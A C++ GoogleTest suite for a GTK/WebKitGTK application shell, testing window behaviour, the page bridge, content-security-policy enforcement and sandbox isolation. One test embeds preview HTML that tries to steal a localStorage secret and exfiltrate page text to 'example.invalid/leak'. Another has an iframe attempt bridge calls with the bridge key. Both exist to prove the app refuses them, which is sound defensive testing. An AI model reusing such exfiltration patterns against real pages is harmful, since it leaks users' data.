// The GTK front end against a real X display (Xvfb) and a real WebKitGTK page: the main window's
// title, size and paint, the page bridge both ways, the served policy header and MIME type, frames
// kept off the bridge, the preview frame, and the window operations with their events.
#include "shell/gtk/gtk_front_end.h"
#include "support/eventually.h"
#include "support/temp_home.h"

#include "context/app_context.h"
#include "core/json.h"
#include "shell/bridge/preview_frame.h"
#include "shell/bridge/shell_settings.h"
#include "gtk_pump.h"

#include <gdk-pixbuf/gdk-pixbuf.h>
#include <glib.h>
#include <gtk/gtk.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <stdexcept>
#include <thread>

namespace orvane::shell {
namespace {

using namespace std::chrono_literals;
using orvane::testing::TempHome;

// Drives a GtkFrontEnd with real pages and checks both ends of the bridge. StubHost plays the
// program: it serves the documents and scripts, and records page calls and window events. The page
// scripts post what they observed as further calls, so a fact about the page is asserted through
// the arguments of a recorded PageCall. The tests run on the UI thread itself, so after creating a
// window they must pump the loop before anything can arrive.
constexpr const char* test_key = "gtk-test-invoke-key";

// The page's script: it reports through the bridge when it has painted, echoes every answer and
// event it receives, reports policy violations, and asks a frame of another origin to try the bridge.
constexpr const char* page_script = R"JS(
const bridge = window.__ORVANE__;
let next = 1;
const sent = new Map();   // id → the command it was sent with
const call = (cmd, args) => {
  const id = `call-${next++}`;
  sent.set(id, cmd);
  window.webkit.messageHandlers.orvane.postMessage(JSON.stringify({ id, cmd, args, key: bridge.key }));
};
bridge.onReply = (id, ok, value) => call("saw_reply", { to: sent.get(id), ok, value });
bridge.onEvent = (message) => call("saw_event", { message });
document.addEventListener("securitypolicyviolation", (event) =>
  call("saw_violation", { directive: event.violatedDirective }));
window.addEventListener("message", (event) => call("frame_done", event.data));
const image = new Image();
image.src = "data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7";
document.body.appendChild(image);
const frame = document.createElement("iframe");
frame.src = "data:text/html," + encodeURIComponent(`<script>
  const text = JSON.stringify({ id: 1, cmd: "from_frame", args: {}, key: "${bridge.key}" });
  const tries = [];
  for (const attempt of [() => window.webkit.messageHandlers.orvane.postMessage(text),
                         () => parent.webkit.messageHandlers.orvane.postMessage(text),
                         () => parent.document.dispatchEvent(new CustomEvent("orvane-bridge-call", { detail: text }))]) {
    try { attempt(); tries.push("posted"); } catch (error) { tries.push("refused"); }
  }
  parent.postMessage({ tries }, "*");
</script>`);
document.body.appendChild(frame);
requestAnimationFrame(() => requestAnimationFrame(() =>
  call("painted", { secure: isSecureContext, label: bridge.window, transport: bridge.transport })));
)JS";

// The page's own background stays transparent, so the window's background colour shows around the box.
constexpr const char* smoke_page_html = R"HTML(<!doctype html>
<html><head><meta charset="utf-8"><title>smoke</title></head>
<body style="margin:0">
<div id="box" style="position:absolute; left:100px; top:100px; width:300px; height:200px; background:#ff0000"></div>
<script type="module" src="app.js"></script>
</body></html>)HTML";

// Serves the page and records what the front end hands the program. UI thread only.
class StubHost final : public FrontEndHost {
public:
    std::vector<PageCall> calls;
    // A test that cares only about what its own steps cause clears this first.
    std::vector<WindowEvent> events;
    std::vector<std::string> served;
    // Unset: the smoke page and its script.
    std::function<AssetResponse(std::string_view path)> serve;

    void on_page_call(PageCall call) override { calls.push_back(std::move(call)); }
    void on_window_event(const WindowEvent& event) override { events.push_back(event); }
    const std::string& invoke_key() const override { return m_key; }
    AssetResponse serve_asset(std::string_view path) const override
    {
        // The interface makes serving const, yet the record has to grow. The fixture's host is not
        // a const object, so casting const away is defined here.
        const_cast<StubHost*>(this)->served.emplace_back(path);
        // A test's own function replaces the defaults below entirely, so it must answer unknown
        // paths itself.
        if (serve)
            return serve(path);
        // img-src 'none' makes the page's data: image raise the violation a test waits for.
        // frame-src data: admits the iframe, and 'unsafe-inline' for styles lets the box's style
        // attribute take effect.
        if (path == "/index.html")
            return {200, smoke_page_html, "text/html",
                    "default-src 'self'; script-src 'self' 'unsafe-inline'; style-src 'unsafe-inline'; img-src 'none'; "
                    "frame-src data:"};
        if (path == "/app.js")
            return {200, page_script, "text/javascript", std::nullopt};
        return {404, "", "text/plain", std::nullopt};
    }

    const PageCall* find_call(std::string_view cmd) const
    {
        // Gives the oldest match, or null. The pointer goes into a growing vector, so it holds
        // only until the next call is recorded; copy the PageCall to keep it across a pump.
        for (const auto& call : calls)
            if (call.cmd == cmd)
                return &call;
        return nullptr;
    }
    bool has_event(WindowEventKind kind) const
    {
        return std::ranges::any_of(events, [kind](const WindowEvent& event) { return event.kind == kind; });
    }

private:
    // A string object because invoke_key() returns a reference, which has to stay valid as long as
    // the host.
    std::string m_key = test_key;
};

// The main window as the program configures it: 1100 × 720, centred, "Orvane", background 0A0A0F.
WindowSpec configured_main_window()
{
    // Throws because gtest's ASSERT macros need a function that returns void; gtest reports the
    // exception as a failure of the calling test.
    auto context = context::build_app_context();
    if (!context)
        throw std::runtime_error(context.error().text);
    return main_window_spec(*context);
}

class GtkWindowTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // Skipping returns from SetUp with front_end still null. TearDown runs all the same, and
        // resetting a null pointer there does nothing.
        if (!std::getenv("DISPLAY"))
            GTEST_SKIP() << "no display";
        // Mesa's shader cache would outlive the temporary home it is pointed at.
        setenv("MESA_SHADER_CACHE_DISABLE", "true", 1);
        int argc = 1;
        // A writable, null-terminated vector like the one main receives, since toolkit start-up
        // code may edit its arguments. Static storage keeps the pointers valid after SetUp
        // returns.
        static char name[] = "gtk_window_test";
        static char* arguments[] = {name, nullptr};
        char** argv = arguments;
        front_end = GtkFrontEnd::create(argc, argv);
        if (!front_end)
            GTEST_SKIP() << "the display cannot be opened";
        // Attached before a test can create a window, so no call or event finds the front end
        // without a host.
        front_end->attach(host);
    }
    void TearDown() override
    {
        // The order matters: destroying the front end can leave work queued in GLib's default
        // context, which the next test in this process shares. The loop then runs what is ready
        // without blocking and stops when nothing is left.
        front_end.reset();
        while (g_main_context_iteration(nullptr, FALSE)) {
        }
    }

    std::filesystem::path artifacts() const
    {
        // With the variable unset or empty the pictures go into the temporary home; a named folder
        // lets them be looked at after the run.
        const char* folder = std::getenv("ORVANE_TEST_ARTIFACTS");
        if (!folder || !*folder)
            return home.root();
        std::filesystem::create_directories(folder);
        return folder;
    }

    TempHome home;   // first: the web context's data folders go inside it
    StubHost host;
    // Declared after the host it is attached to, so even without the reset in TearDown it would be
    // destroyed first.
    std::unique_ptr<GtkFrontEnd> front_end;
};

TEST_F(GtkWindowTest, MainWindowOpensWithItsTitleAndSizeAndThePagePaints)
{
    const WindowSpec spec = configured_main_window();
    ASSERT_EQ(spec.label, "main");
    // Read as red 0A, green 0A, blue 0F and alpha FF, the colour the corner pixel is compared with
    // further down.
    ASSERT_EQ(spec.background_rgba, 0x0A0A0FFFu);
    ASSERT_TRUE(front_end->create_window(spec));
    // The page posts this from the second of two nested animation frames, so a first frame has
    // been through before the snapshot is asked for.
    ASSERT_TRUE(pump_until(30s, [&] { return host.find_call("painted"); })) << "the page never reported painting";

    const auto state = front_end->window_state("main");
    ASSERT_TRUE(state);
    EXPECT_EQ(state->title, "Orvane");
    // The spec counts logical pixels and the state physical ones: at a scale of 2 the window must
    // report 2200 × 1440.
    EXPECT_EQ(state->width, static_cast<int>(1100 * state->scale_factor));
    EXPECT_EQ(state->height, static_cast<int>(720 * state->scale_factor));
    EXPECT_TRUE(state->visible);
    // A superset, because the browser may request more than the page names.
    EXPECT_THAT(host.served, ::testing::IsSupersetOf({"/index.html", "/app.js"}));
    // WebKit's storage has to land under the temporary home, not in the folders of the user who
    // runs the test.
    EXPECT_TRUE(std::filesystem::is_directory(home.app_data() / "WebKit"));
    EXPECT_TRUE(std::filesystem::is_directory(home.app_data() / "Cache"));

    const auto png = artifacts() / "gtk-main-window.png";
    // The outer optional tells "no answer yet" from an answer that is itself a failure. The
    // callback may need the loop to turn, hence the pump.
    std::optional<Result<>> snapshot;
    front_end->snapshot_png("main", png, [&](Result<> done) { snapshot = std::move(done); });
    ASSERT_TRUE(pump_until(10s, [&] { return snapshot.has_value(); }));
    ASSERT_TRUE(*snapshot) << snapshot->error().detail;
    ASSERT_GT(std::filesystem::file_size(png), 0u);

    GError* error = nullptr;
    GdkPixbuf* image = gdk_pixbuf_new_from_file(png.c_str(), &error);
    ASSERT_NE(image, nullptr) << (error ? error->message : "");
    const int width = gdk_pixbuf_get_width(image), height = gdk_pixbuf_get_height(image);
    const int channels = gdk_pixbuf_get_n_channels(image), stride = gdk_pixbuf_get_rowstride(image);
    const guchar* pixels = gdk_pixbuf_get_pixels(image);
    // Takes the first three channels only, so it works whether or not the PNG has alpha.
    auto rgb = [&](int x, int y) {
        const guchar* pixel = pixels + y * stride + x * channels;
        return std::array<int, 3>{pixel[0], pixel[1], pixel[2]};
    };
    EXPECT_EQ(width, state->width);
    EXPECT_EQ(height, state->height);
    // Outside the box the window's background shows; inside it, the page's red.
    EXPECT_EQ(rgb(width - 5, height - 5), (std::array<int, 3>{0x0A, 0x0A, 0x0F}));
    // At scale 1 the box covers x 100 to 399 and y 100 to 299, so this is its centre. At scale 2
    // it covers x 200 to 799 and y 200 to 599, and the point still lies in it, on the top row.
    EXPECT_EQ(rgb(250, 200), (std::array<int, 3>{0xFF, 0x00, 0x00}));
    g_object_unref(image);
}

TEST_F(GtkWindowTest, PageCallsAreAnsweredAndEventsReachThePage)
{
    ASSERT_TRUE(front_end->create_window(configured_main_window()));
    // The reports come independently, one from the animation frames and one from the iframe's
    // message, so both are awaited before either is read.
    ASSERT_TRUE(pump_until(30s, [&] { return host.find_call("painted") && host.find_call("frame_done"); }));

    // A copy, because the pumps below add to host.calls and may move its elements, while the reply
    // is still needed.
    const PageCall painted = *host.find_call("painted");
    EXPECT_EQ(painted.window_label, "main");
    EXPECT_TRUE(painted.local_origin);
    EXPECT_EQ(painted.key, test_key);
    // Compared as parsed JSON, so the order of the keys does not matter.
    EXPECT_EQ(json::parse(painted.args_json), json::parse(R"({"secure":true,"label":"main","transport":"webkit"})"));

    // A frame of another origin cannot reach the bridge, even with the right key.
    const json frame_done = json::parse(host.find_call("frame_done")->args_json);
    // In order: the frame's own message handler, the parent's handler, and an event dispatched on
    // the parent's document. Each has to throw inside the frame.
    EXPECT_EQ(frame_done, json::parse(R"({"tries":["refused","refused","refused"]})"));
    // The host's side of the same check: a try that threw in the frame but was delivered anyway
    // would show here.
    EXPECT_EQ(host.find_call("from_frame"), nullptr);

    // The page's policy header is applied: the data: image is refused by img-src.
    ASSERT_TRUE(pump_until(10s, [&] { return host.find_call("saw_violation"); }));
    EXPECT_EQ(json::parse(host.find_call("saw_violation")->args_json)["directive"], "img-src");

    // Answers come from another thread; text that would end a script or a line stays text.
    const std::string answer = R"({"text":"好 </script> \u2028 '\" \\","n":42})";
    // join() blocks the UI thread, so a reply has to queue its work and return. One that waited
    // for the UI thread would hang here.
    std::thread([reply = painted.reply, answer] { reply(true, answer); }).join();
    const PageCall violation = *host.find_call("saw_violation");
    // A failed call carries JSON too, here a quoted string.
    std::thread([reply = violation.reply] { reply(false, R"("拒绝")"); }).join();
    ASSERT_TRUE(pump_until(10s, [&] {
        // Each answer makes the page post one saw_reply. Those posts are left unanswered, so the
        // count settles at two instead of echoing without end.
        return std::ranges::count_if(host.calls, [](const PageCall& call) { return call.cmd == "saw_reply"; }) == 2;
    }));
    std::vector<json> replies;
    for (const auto& call : host.calls)
        if (call.cmd == "saw_reply")
            replies.push_back(json::parse(call.args_json));
    // The page fills in "to" by looking the answer's id up in its own map, so this also shows that
    // each answer reached the call it belongs to. The order of the two is left open.
    EXPECT_THAT(replies, ::testing::UnorderedElementsAre(
                             json{{"to", "painted"}, {"ok", true}, {"value", json::parse(answer)}},
                             json{{"to", "saw_violation"}, {"ok", false}, {"value", "拒绝"}}));

    // The page wraps what it receives as {"message": ...}, which is why the expected value has one
    // layer more than the text sent.
    front_end->send_to_pages("main", R"({"event":"tick","payload":{"n":1}})");
    ASSERT_TRUE(pump_until(10s, [&] { return host.find_call("saw_event"); }));
    EXPECT_EQ(json::parse(host.find_call("saw_event")->args_json),
              json::parse(R"({"message":{"event":"tick","payload":{"n":1}}})"));
}

TEST_F(GtkWindowTest, WindowOperationsChangeTheWindowAndReportTheirEvents)
{
    ASSERT_TRUE(front_end->create_window(configured_main_window()));
    ASSERT_TRUE(pump_until(30s, [&] { return host.find_call("painted"); }));
    const double scale = front_end->window_state("main")->scale_factor;
    // Opening the window may already have reported a size or a position; without this the wait for
    // Resized and Moved could pass on old events.
    host.events.clear();

    // Physical pixels in, physical pixels out.
    ASSERT_TRUE(front_end->set_size("main", static_cast<int>(800 * scale), static_cast<int>(500 * scale)));
    ASSERT_TRUE(front_end->set_position("main", static_cast<int>(40 * scale), static_cast<int>(30 * scale)));
    // The X server and any window manager apply a new geometry in their own time, so the state is
    // polled until all four values agree.
    ASSERT_TRUE(pump_until(10s, [&] {
        const auto state = front_end->window_state("main");
        return state->width == static_cast<int>(800 * scale) && state->height == static_cast<int>(500 * scale) &&
               state->x == static_cast<int>(40 * scale) && state->y == static_cast<int>(30 * scale);
    }));
    // Events may trail the new geometry, so they get a wait of their own.
    EXPECT_TRUE(pump_until(5s, [&] {
        return host.has_event(WindowEventKind::Resized) && host.has_event(WindowEventKind::Moved);
    }));

    ASSERT_TRUE(front_end->set_title("main", "Orvane 2"));
    ASSERT_TRUE(front_end->set_always_on_top("main", true));
    // Nothing is pumped between the setters and these reads, so window_state has to reflect title,
    // topmost flag and visibility at once.
    EXPECT_EQ(front_end->window_state("main")->title, "Orvane 2");
    EXPECT_TRUE(front_end->window_state("main")->always_on_top);
    ASSERT_TRUE(front_end->hide("main"));
    EXPECT_FALSE(front_end->window_state("main")->visible);
    ASSERT_TRUE(front_end->show("main"));
    EXPECT_TRUE(front_end->window_state("main")->visible);

    // A label without a window gives an error result that the caller can read.
    const auto missing = front_end->set_focus("skill-overlay");
    ASSERT_FALSE(missing);
    EXPECT_EQ(missing.error().text, "window not found");
    // The refusal must leave the first window working, since the steps below still close it.
    EXPECT_FALSE(front_end->create_window(configured_main_window())) << "a second window with the same label";

    ASSERT_TRUE(front_end->close("main"));
    ASSERT_TRUE(pump_until(10s, [&] { return front_end->window_labels().empty(); }));
    // Other kinds, such as a loss of focus, may come in between, so just these two are kept. Each
    // must occur exactly once, the request before the destruction.
    std::vector<WindowEventKind> ending;
    for (const auto& event : host.events)
        if (event.kind == WindowEventKind::CloseRequested || event.kind == WindowEventKind::Destroyed)
            ending.push_back(event.kind);
    EXPECT_THAT(ending, ::testing::ElementsAre(WindowEventKind::CloseRequested, WindowEventKind::Destroyed));
    // Once destroyed, the label has no state any more.
    EXPECT_FALSE(front_end->window_state("main"));
}

// The page's confirm() opens the program's own box, titled as the window with Chinese buttons (not
// WebKit's, titled with the page's address), and the page receives the user's answer.
TEST_F(GtkWindowTest, APagesConfirmIsTheProgramsOwnBoxAndReturnsTheAnswer)
{
    host.serve = [](std::string_view path) -> AssetResponse {
        if (path == "/index.html")
            return {200, R"(<!doctype html><meta charset="utf-8"><script src="app.js"></script>)", "text/html",
                    "default-src 'self'"};
        // confirm() holds the script until its box is answered, so the boxes come one after the
        // other and "answered" is posted after both. The timer moves the first one out of the
        // script's own load.
        if (path == "/app.js")
            return {200, R"JS(
const post = (cmd, args) => window.webkit.messageHandlers.orvane.postMessage(
  JSON.stringify({ id: cmd, cmd, args, key: window.__ORVANE__.key }));
setTimeout(() => {
  const first = confirm("确定删除吗？");
  const second = confirm("再确认一次？");
  post("answered", { first, second });
}, 50);
)JS",
                    "text/javascript", std::nullopt};
        return {404, "", "text/plain", std::nullopt};
    };
    ASSERT_TRUE(front_end->create_window(configured_main_window()));

    // A failed ASSERT in here leaves only the lambda. The test body goes on, and its later waits
    // then run into their time limits.
    auto answer_box = [&](const char* message, const char* button) {
        GtkWidget* box = nullptr;
        const bool shown = pump_until(30s, [&] {
            // The list belongs to the caller and is freed below, but the widgets in it stay GTK's.
            // Hidden dialogs are passed over, so a box that is already answered is not taken for
            // the next one.
            GList* toplevels = gtk_window_list_toplevels();
            for (GList* item = toplevels; item; item = item->next)
                if (GTK_IS_MESSAGE_DIALOG(item->data) && gtk_widget_get_visible(GTK_WIDGET(item->data)))
                    box = GTK_WIDGET(item->data);
            g_list_free(toplevels);
            return box != nullptr;
        });
        ASSERT_TRUE(shown) << message;
        EXPECT_STREQ(gtk_window_get_title(GTK_WINDOW(box)), "Orvane");
        gchar* text = nullptr;
        g_object_get(box, "text", &text, nullptr);
        EXPECT_STREQ(text, message);
        g_free(text);
        // Looked up by response id, so the label checks below also prove which response each
        // Chinese label stands for.
        GtkWidget* cancel = gtk_dialog_get_widget_for_response(GTK_DIALOG(box), GTK_RESPONSE_CANCEL);
        GtkWidget* ok = gtk_dialog_get_widget_for_response(GTK_DIALOG(box), GTK_RESPONSE_OK);
        ASSERT_TRUE(cancel && ok);
        EXPECT_STREQ(gtk_button_get_label(GTK_BUTTON(cancel)), "取消");
        EXPECT_STREQ(gtk_button_get_label(GTK_BUTTON(ok)), "确定");
        GtkWidget* chosen = std::string_view(button) == "确定" ? ok : cancel;
        gtk_button_clicked(GTK_BUTTON(chosen));
        pump_until(5s, [&] { return !GTK_IS_WIDGET(box) || !gtk_widget_get_visible(box); });
    };
    answer_box("确定删除吗？", "确定");
    // The other button this time, so a bridge that returned a fixed answer would fail.
    answer_box("再确认一次？", "取消");
    ASSERT_TRUE(pump_until(10s, [&] { return host.find_call("answered"); }));
    EXPECT_EQ(json::parse(host.find_call("answered")->args_json), json::parse(R"({"first":true,"second":false})"));
}

// Closing the last window ends the loop with code 0, so no instance lingers without a window (the
// tray shows nothing where the desktop has no indicator host).
TEST_F(GtkWindowTest, ClosingTheLastWindowEndsTheLoop)
{
    ASSERT_TRUE(front_end->create_window(configured_main_window()));
    ASSERT_TRUE(pump_until(30s, [&] { return host.find_call("painted"); }));
    ASSERT_TRUE(front_end->close("main"));
    ASSERT_TRUE(pump_until(10s, [&] { return front_end->window_labels().empty(); }));

    bool still_running = false;
    // A loop that does not end would hang the test. After ten seconds this guard sets the flag and
    // quits the loop, which turns the hang into a failure.
    const guint guard = g_timeout_add_seconds(10, [](gpointer flag) -> gboolean {
        *static_cast<bool*>(flag) = true;
        gtk_main_quit();
        return G_SOURCE_REMOVE;
    }, &still_running);
    // The last window is already gone when run() starts, so no later window event can end the
    // loop; the front end must know from its own state that nothing is left.
    EXPECT_EQ(front_end->run(), 0);
    EXPECT_FALSE(still_running) << "the loop went on with no window left";
    // A guard that fired has removed itself, and removing it again would make GLib warn. One that
    // has not fired must go, because it points at a local variable.
    if (!still_running)
        g_source_remove(guard);
}

// The program's own interface from its embedded table, under its real policy with the script hashes:
// the module scripts load from the scheme and the page draws more than the window's background.
TEST_F(GtkWindowTest, TheEmbeddedInterfaceLoadsUnderItsPolicyAndPaints)
{
    auto context = context::build_app_context();
    ASSERT_TRUE(context);
    // Carries the program's own asset record over to the bridge's type field by field, so status,
    // MIME type and policy reach WebKit as the program chose them.
    host.serve = [&](std::string_view path) {
        auto served = context->assets.serve(path);
        return AssetResponse{served.status, std::move(served.body), std::move(served.mime_type),
                             std::move(served.content_security_policy)};
    };
    ASSERT_TRUE(front_end->create_window(configured_main_window()));

    const auto png = artifacts() / "gtk-embedded-interface.png";
    // Serves as a pump_until condition and pumps as well: each round writes a fresh snapshot over
    // the same file, until one shows enough. A failed snapshot or an unreadable picture counts as
    // not yet.
    auto draws_more_than_background = [&] {
        std::optional<Result<>> snapshot;
        front_end->snapshot_png("main", png, [&](Result<> done) { snapshot = std::move(done); });
        if (!pump_until(10s, [&] { return snapshot.has_value(); }) || !*snapshot)
            return false;
        GdkPixbuf* image = gdk_pixbuf_new_from_file(png.c_str(), nullptr);
        if (!image)
            return false;
        const int channels = gdk_pixbuf_get_n_channels(image), stride = gdk_pixbuf_get_rowstride(image);
        const guchar* pixels = gdk_pixbuf_get_pixels(image);
        int different = 0;
        // Samples every fourth pixel both ways: a picture of 1100 × 720 gives 275 × 180 = 49500
        // samples, of which more than 50 must differ, so a few stray pixels do not pass for a
        // page.
        for (int y = 0; y < gdk_pixbuf_get_height(image); y += 4)
            for (int x = 0; x < gdk_pixbuf_get_width(image); x += 4) {
                const guchar* pixel = pixels + y * stride + x * channels;
                different += pixel[0] != 0x0A || pixel[1] != 0x0A || pixel[2] != 0x0F;
            }
        g_object_unref(image);
        return different > 50;
    };
    EXPECT_TRUE(pump_until(30s, draws_more_than_background)) << "see " << png;
    // Matched by its beginning, so the test does not depend on the rest of the file name.
    EXPECT_THAT(host.served, ::testing::Contains(::testing::StartsWith("/assets/index-")));
}

// The HTML a preview shows reports what it could do; its parent page passes that on over the bridge.
constexpr const char* previewing_page_script = R"JS(
const bridge = window.__ORVANE__;
const call = (cmd, args) =>
  window.webkit.messageHandlers.orvane.postMessage(JSON.stringify({ id: cmd, cmd, args, key: bridge.key }));
localStorage.setItem("page-secret", "s3cret");
addEventListener("message", (event) => {
  call("preview_said", event.data);
  // After the frame's own try: an address the page itself goes to is handed to the opener.
  setTimeout(() => { location.href = "https://example.invalid/marker"; }, 300);
});
const previewed = `<!DOCTYPE html><body><script>
  const attempt = (work) => { try { work(); return "reached"; } catch { return "refused"; } };
  const said = {
    origin: self.origin,
    storage: attempt(() => localStorage.getItem("page-secret")),
    parent: attempt(() => parent.document.title),
    bridge: attempt(() => window.webkit.messageHandlers.orvane.postMessage("{}")),
  };
  fetch("/index.html").then(() => "reached", () => "refused").then((page) => {
    parent.postMessage({ ...said, page }, "*");
    location.href = "https://example.invalid/leak?" + encodeURIComponent(document.body.textContent);
  });
<\/script></body>`;
const frame = document.createElement("iframe");
frame.sandbox = "allow-scripts";
frame.src = "/preview-frame.html";
frame.onload = () => frame.contentWindow.postMessage({ type: "orvane-preview", html: previewed }, "*");
document.body.appendChild(frame);
)JS";

// The preview frame from the program's scheme, inside a page whose policy has script hashes (which
// switch off inline scripts there): the previewed HTML's script runs, in an opaque origin that reaches
// neither the page's storage, the bridge nor the program's documents; nor can it carry what it shows
// off in an address handed to the user's browser.
TEST_F(GtkWindowTest, APreviewFrameRunsItsScriptsShutOffFromThePageAndTheBridge)
{
    const auto opened = home.root() / "opened.txt";
    const auto opener = home.root() / "opener.sh";
    {
        // The block closes the stream, so the script is complete on disk before it can be run. It
        // appends each address it is given as a line, which makes opened.txt a log of what was
        // handed over.
        std::ofstream script(opener);
        script << "#!/bin/sh\necho \"$1\" >> '" << opened.string() << "'\n";
    }
    std::filesystem::permissions(opener, std::filesystem::perms::owner_all);
    setenv("ORVANE_OPENER", opener.c_str(), 1);
    // A destructor also runs when a failed ASSERT returns early, so the variable cannot leak into
    // later tests of the same process.
    struct UnsetOpener {
        ~UnsetOpener() { unsetenv("ORVANE_OPENER"); }
    } unset_opener;
    auto context = context::build_app_context();
    ASSERT_TRUE(context);
    std::string page = R"HTML(<!doctype html><html><head><meta charset="utf-8"><title>page</title></head>
<body><script src="app.js"></script></body></html>)HTML";
    // The page has no inline script that would need this hash; it is there to make the built
    // policy contain one.
    const context::CspSourceHash hash{context::HashKind::Script, "'sha256-AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA='"};
    const std::string page_policy =
        context::build_content_security_policy(context->config.content_security_policy, {&hash, 1}, page);
    host.serve = [&](std::string_view path) -> AssetResponse {
        if (path == "/index.html")
            return {200, page, "text/html", page_policy};
        if (path == "/app.js")
            return {200, previewing_page_script, "text/javascript", std::nullopt};
        // The program's own frame document rather than a copy in the test, so the checks below
        // apply to what the program serves.
        if (path == preview_frame_path)
            return preview_frame_asset();
        return {404, "", "text/plain", std::nullopt};
    };
    ASSERT_TRUE(front_end->create_window(configured_main_window()));
    ASSERT_TRUE(pump_until(30s, [&] { return host.find_call("preview_said"); }));
    // Sandboxed with allow-scripts alone, the frame gets an opaque origin, which serialises as the
    // string "null". The other four are the frame's tries, each of which has to throw or reject.
    EXPECT_EQ(json::parse(host.find_call("preview_said")->args_json),
              json::parse(R"({"origin":"null","storage":"refused","parent":"refused","bridge":"refused","page":"refused"})"));
    // The page posts the HTML again at each load of the frame, so a second report would mean the
    // preview had been loaded and run twice.
    EXPECT_EQ(std::ranges::count(host.calls, std::string("preview_said"), &PageCall::cmd), 1);

    // Read afresh for each poll; a file that does not exist yet gives empty text.
    const auto opened_text = [&] {
        std::ifstream file(opened);
        return std::string(std::istreambuf_iterator<char>(file), {});
    };
    // The preview tries its own address right after reporting, and the page goes to the marker 300
    // ms after that report. Once the marker is logged the earlier try has had its time, so a
    // missing /leak means refused and not merely late.
    ASSERT_TRUE(pump_until(10s, [&] { return opened_text().find("/marker") != std::string::npos; }));
    EXPECT_EQ(opened_text().find("/leak"), std::string::npos) << opened_text();
}

}  // namespace
}  // namespace orvane::shell
